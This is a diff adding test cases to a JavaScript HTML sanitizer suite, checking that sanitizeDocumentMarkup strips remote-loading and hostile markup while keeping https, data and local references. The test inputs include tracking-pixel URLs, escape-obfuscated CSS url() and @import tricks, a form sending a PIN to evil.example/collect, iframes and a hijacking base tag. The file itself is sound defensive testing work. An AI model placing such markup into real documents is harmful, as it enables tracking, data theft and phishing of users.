@@ -105,6 +105,50 @@ describe('sanitizeDocumentMarkup', () => {
     expect(clean).toContain('<td class="numeric">2</td>');
     expect(clean).toContain('<hr><b>Total</b>');
   });
+
+  it.each([
+    ['an svg image from http', '<svg><image href="http://tracker.example/p.png"></image></svg>', 'tracker.example'],
+    ['an svg image by xlink:href', '<svg><image xlink:href="//tracker.example/p.png"></image></svg>', 'tracker.example'],
+    ['an svg use of another document', '<svg><use href="/sprites.svg#logo"></use></svg>', 'sprites.svg'],
+    ['a table background', '<table background="http://tracker.example/p.png"><tr><td>1</td></tr></table>', 'tracker.example'],
+    ['an inline style url', '<div style="background:url(http://tracker.example/p.png)">x</div>', 'tracker.example'],
+    ['an escaped inline style url', '<div style="background:\\75 rl(http://tracker.example/p.png)">x</div>', 'tracker.example'],
+    ['a style element url', '<style>.x{background-image:url("//tracker.example/p.png")}</style><p class="x">x</p>', 'tracker.example'],
+    ['a style element image-set', '<style>.x{background-image:image-set("http://tracker.example/p.png" 1x)}</style>', 'tracker.example'],
+    ['a style element import', '<style>@import "https://evil.example/fake-total.css";.x{color:red}</style>', 'evil.example'],
+    ['an escaped import', '<style>@\\69mport url(https://evil.example/a.css);</style>', 'evil.example'],
+    ['a font from http', '<style>@font-face{font-family:X;src:url(http://fonts.example/x.woff2)}</style>', 'fonts.example'],
+    ['a presentation attribute url', '<svg><rect fill="url(http://tracker.example/p.svg#g)"></rect></svg>', 'tracker.example'],
+    ['a video poster', '<video poster="https://cdn.example/p.png"></video>', 'video'],
+    ['a form', '<form action="https://evil.example/collect"><input name="pin"><button>Pay</button></form>', 'form'],
+    ['an input', '<input value="500">', 'input'],
+    ['a button', '<button formaction="https://evil.example/">Pay</button>', 'button'],
+    ['a select', '<select><option>1</option></select>', 'select'],
+    ['a textarea', '<textarea>note</textarea>', 'textarea'],
+    ['an audio', '<audio src="https://cdn.example/a.mp3"></audio>', 'audio'],
+    ['an iframe', '<iframe src="https://evil.example/"></iframe>', 'iframe'],
+    ['an object', '<object data="https://evil.example/x"></object>', 'object'],
+    ['an embed', '<embed src="https://evil.example/x">', 'embed'],
+    ['a base', '<base href="https://evil.example/"><img src="logo.png">', 'base'],
+  ])('drops %s', (_name, markup, trace) => {
+    expect(sanitizeDocumentMarkup(markup).toLowerCase()).not.toContain(trace);
+  });
+
+  it.each([
+    ['an https svg image', '<svg><image href="https://cdn.example/logo.png"></image></svg>', 'href="https://cdn.example/logo.png"'],
+    ['a data svg image', '<svg><image href="data:image/png;base64,iVBORw0KGgo="></image></svg>', 'href="data:image/png;base64,iVBORw0KGgo="'],
+    ['an https inline style url', '<div style="background:url(https://cdn.example/p.png)">x</div>', 'url(https://cdn.example/p.png)'],
+    ['a data style element url', '<style>.x{background:url("data:image/png;base64,AA==")}</style>', 'url("data:image/png;base64,AA==")'],
+    ['a gradient the svg defines itself', '<svg><rect fill="url(#brand)"></rect></svg>', 'fill="url(#brand)"'],
+    ['the text of a button', '<button>Pay</button>', 'Pay'],
+  ])('keeps %s', (_name, markup, kept) => {
+    expect(sanitizeDocumentMarkup(markup)).toContain(kept);
+  });
+
+  it('keeps the rest of a style element around what it drops', () => {
+    const clean = sanitizeDocumentMarkup('<style>@import url(https://evil.example/a.css);.total{font-weight:700;background:url(http://x.example/a.png) no-repeat}</style>');
+    expect(clean).toContain('.total{font-weight:700;background:none no-repeat}');
+  });
 });
 
 describe('withAutoPrintScript', () => {
